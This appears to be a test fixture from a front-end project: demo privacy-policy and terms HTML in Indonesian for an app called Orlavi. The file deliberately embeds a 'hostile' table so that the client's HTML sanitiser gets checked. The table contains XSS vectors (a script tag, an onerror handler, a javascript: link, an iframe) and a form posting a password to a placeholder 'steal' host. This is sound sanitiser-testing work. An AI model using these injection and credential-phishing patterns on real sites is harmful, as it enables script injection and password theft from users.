// Privacy and terms texts. Each carries the same hostile fragment inside a table, so the client's
// sanitising is exercised by the demo data itself.

const hostileTable =
  '<table border="1">' +
  '<tr><th>Data</th><th>Kegunaan</th></tr>' +
  '<tr><td>Lokasi<script>window.__orlaviInjected = "script"</script></td>' +
  '<td>Absensi <img src="/files/none.png" onerror="window.__orlaviInjected = \'onerror\'"></td></tr>' +
  '<tr><td><a href="javascript:window.__orlaviInjected = \'link\'">Tautan berbahaya</a></td>' +
  '<td><iframe src="https://example.invalid/frame"></iframe>' +
  '<form action="https://example.invalid/steal" method="post"><input name="password" value="">' +
  '<button type="submit">Kirim</button></form></td></tr>' +
  '</table>';

/**
 * The table sits between ordinary content, so a client that drops too much loses the closing
 * paragraph and its plain link as well. If a script, handler or link in the table does run, it
 * sets window.__orlaviInjected to its own name, such as "onerror", which shows what got through.
 */
export const privacyHtml =
  '<h3>Kebijakan Privasi</h3>' +
  '<p>PT. TELMARO menghormati privasi setiap pengguna aplikasi Orlavi. Data yang kami kumpulkan ' +
  'hanya dipakai untuk keperluan operasional toko.</p>' +
  '<ul><li>Nama, e-mail dan nomor telepon</li><li>Lokasi saat absensi dan setiap 15 menit</li>' +
  '<li>Foto selfie absensi</li></ul>' +
  hostileTable +
  '<p>Pertanyaan: <a href="https://orlavi.test/privasi">orlavi.test/privasi</a></p>';

/**
 * The value is HTML already, so the ampersand in the heading is written as an entity and must not
 * be escaped again.
 */
export const termHtml =
  '<h3>Syarat &amp; Ketentuan</h3>' +
  '<ol><li>Akun hanya boleh dipakai oleh pemiliknya.</li>' +
  '<li>Absensi wajib dilakukan di lokasi toko.</li>' +
  '<li>Penggunaan lokasi palsu akan ditindak.</li></ol>' +
  hostileTable +
  '<p>Berlaku sejak <b>1 Januari 2024</b>.</p>';
